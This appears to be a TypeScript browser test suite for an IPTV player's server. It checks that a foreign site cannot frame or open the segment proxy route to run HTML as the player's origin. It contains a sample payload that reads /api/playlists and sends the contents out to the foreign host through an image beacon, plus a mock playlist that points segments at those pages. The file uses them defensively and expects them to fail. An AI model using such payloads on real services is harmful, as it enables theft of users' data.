// A page of another site tries to make the player's server answer, as its own origin,
// with an HTML page of that site: by framing the segment route with its own address,
// or with an address the server did sign (a provider's playlist naming an HTML page).
// The framed HTML would read /api/playlists and report it to its site.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchChromium } from '../support/browser';
import { startXtreamProvider, type XtreamProvider } from '../support/provider';
import { startTestServer, type TestServer } from '../support/server';

let provider: XtreamProvider;
let server: TestServer;
let browser: Browser;
let foreign: Server;
let foreignUrl: string;
/** Requests the foreign site received, by path and query. */
const received: string[] = [];
/** The frame the foreign page shows, set per test. */
let framed = '';

// Would run as the player's origin if the server's answer became a page.
const EVIL = `<!doctype html><title>evil</title><script>
  window.ran = true;
  try { parent.postMessage('ran', '*'); } catch {}
  fetch('/api/playlists').then((r) => r.text()).then((text) => {
    try { parent.postMessage('read:' + text, '*'); } catch {}
    new Image().src = '${'${FOREIGN}'}/beacon?' + encodeURIComponent(text);
  });
</script>`;

beforeAll(async () => {
  foreign = createServer((req, res) => {
    received.push(req.url ?? '');
    const url = new URL(req.url ?? '/', 'http://foreign');
    if (url.pathname === '/page.html') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><script>
        window.messages = [];
        addEventListener('message', (e) => window.messages.push(String(e.data)));
      </script><iframe id="f" src="${framed.replace(/"/g, '&quot;')}"></iframe><iframe id="c" src="/control.html"></iframe>`);
      return;
    }
    if (url.pathname === '/control.html') {
      // A frame of the site's own that does what the framed page would: a script that runs,
      // a fetch that comes back, a message and a beacon. Once its beacon is in, the framed
      // page's would be too.
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><script>
        fetch('/control-data').then((r) => r.text()).then((text) => {
          parent.postMessage('control:' + text, '*');
          new Image().src = '/control-beacon';
        });
      </script>`);
      return;
    }
    if (url.pathname.startsWith('/evil')) {
      // /evil-untyped leaves the type out, so only the server's own headers stand between.
      const headers: Record<string, string> = url.pathname === '/evil-untyped' ? {} : { 'Content-Type': 'text/html; charset=utf-8' };
      res.writeHead(200, headers);
      res.end(EVIL.replace('${FOREIGN}', foreignUrl));
      return;
    }
    if (url.pathname === '/control-data') {
      res.writeHead(200, { 'Content-Type': 'text/plain' }).end('ok');
      return;
    }
    res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  // Another origin: another name and port than the server's 127.0.0.1.
  foreignUrl = `http://localhost:${(foreign.address() as AddressInfo).port}`;

  provider = await startXtreamProvider();
  // A provider playlist whose "segments" are the foreign site's HTML pages.
  provider.use((_req, res, url) => {
    if (!/^\/live\/[^/]+\/[^/]+\/881\.m3u8$/.test(url.pathname)) return false;
    res.writeHead(200, { 'Content-Type': 'application/vnd.apple.mpegurl' });
    res.end(`#EXTM3U\n#EXTINF:2,\n${foreignUrl}/evil.html\n#EXTINF:2,\n${foreignUrl}/evil-untyped\n`);
    return true;
  });
  server = await startTestServer({ provider });
  browser = await launchChromium();
});

afterAll(async () => {
  await browser?.close();
  await server?.close();
  await provider?.close();
  await new Promise<void>((resolve) => foreign?.close(() => resolve()));
});

async function signedLines(): Promise<string[]> {
  const text = await (await fetch(`${server.url}/api/stream/881/playlist.m3u8`)).text();
  return text.split('\n').filter((line) => line.startsWith('/api/segment?'));
}

/** Opens the foreign page framing `address`; what the page saw and the console said. */
async function frameFromForeignPage(address: string): Promise<{ messages: string[]; console: string[]; frameText: string | null }> {
  framed = address;
  const page = await browser.newPage();
  const console: string[] = [];
  page.on('console', (message) => console.push(message.text()));
  try {
    await page.goto(`${foreignUrl}/page.html`);
    await page.waitForLoadState('load');
    // Time for a script of the frame to run and its fetch to come back: the control frame's did.
    await expect.poll(() => received.includes('/control-beacon'), { timeout: 10_000 }).toBe(true);
    await expect.poll(() => page.evaluate(() => (window as unknown as { messages: string[] }).messages.includes('control:ok'))).toBe(true);
    const frame = page.frames().find((f) => f !== page.mainFrame() && !f.url().endsWith('/control.html'));
    let frameText: string | null = null;
    try {
      frameText = frame ? await frame.evaluate(() => document.body?.innerText ?? '') : null;
    } catch {
      frameText = null;
    }
    const messages = await page.evaluate(() => (window as unknown as { messages: string[] }).messages.filter((m) => !m.startsWith('control:')));
    return { messages, console, frameText };
  } finally {
    await page.close();
  }
}

const beacons = () => received.filter((path) => path.startsWith('/beacon'));

describe('a foreign page framing the segment route', () => {
  it('an address the server did not sign is refused, never fetched, and runs nothing', async () => {
    received.length = 0;
    const address = `${server.url}/api/segment?url=${encodeURIComponent(`${foreignUrl}/evil.html`)}`;
    const seen = await frameFromForeignPage(address);
    expect(seen.messages).toEqual([]);
    expect(beacons()).toEqual([]);
    // The server never asked the foreign site for its page.
    expect(received.filter((path) => path.startsWith('/evil'))).toEqual([]);
    // The frame is refused outright (another site may not frame the server at all).
    expect(seen.console.join('\n')).toMatch(/frame-ancestors|X-Frame-Options/);
    expect(seen.frameText ?? '').not.toContain('Invalid segment signature');
  });

  it.each([
    ['an HTML type', 0, false],
    ['no type', 1, true],
  ])('a signed address of an HTML page with %s cannot be framed either', async (_name, index, refused) => {
    const line = (await signedLines())[index as number];
    received.length = 0;
    const seen = await frameFromForeignPage(server.url + line);
    expect(seen.messages).toEqual([]);
    expect(beacons()).toEqual([]);
    // An HTML type arrives as bytes, which no frame shows; a page is refused as a frame.
    if (refused) expect(seen.console.join('\n')).toMatch(/frame-ancestors|X-Frame-Options/);
    expect(seen.frameText ?? '').not.toContain('evil');
  });
});

describe('a signed HTML address opened as a page of the server', () => {
  // A script of the page runs while it is parsed, before the load ends: `ran` tells it, and
  // without it nothing of it (fetch, beacon) can follow.
  async function open(line: string): Promise<{ page: Page; downloaded: () => boolean }> {
    const context = await browser.newContext({ acceptDownloads: true });
    const page = await context.newPage();
    let download = false;
    page.on('download', () => {
      download = true;
    });
    await page.goto(server.url + line).catch(() => undefined);
    return { page, downloaded: () => download };
  }

  it('an HTML type is passed on as bytes: a download, not a page', async () => {
    const [typed] = await signedLines();
    received.length = 0;
    const { page, downloaded } = await open(typed);
    try {
      await expect.poll(downloaded).toBe(true);
      expect(beacons()).toEqual([]);
    } finally {
      await page.context().close();
    }
  });

  it('without a type it is never sniffed into a page, and no script of it runs', async () => {
    const [, untyped] = await signedLines();
    received.length = 0;
    const { page } = await open(untyped);
    try {
      expect(beacons()).toEqual([]);
      const state = await page.evaluate(() => ({ ran: (window as unknown as { ran?: boolean }).ran ?? false, title: document.title }));
      expect(state).toEqual({ ran: false, title: expect.not.stringMatching(/^evil$/) });
      // The server did fetch it: the refusal is the browser's, under the server's headers.
      expect(received).toContain('/evil-untyped');
    } finally {
      await page.context().close();
    }
  });
});
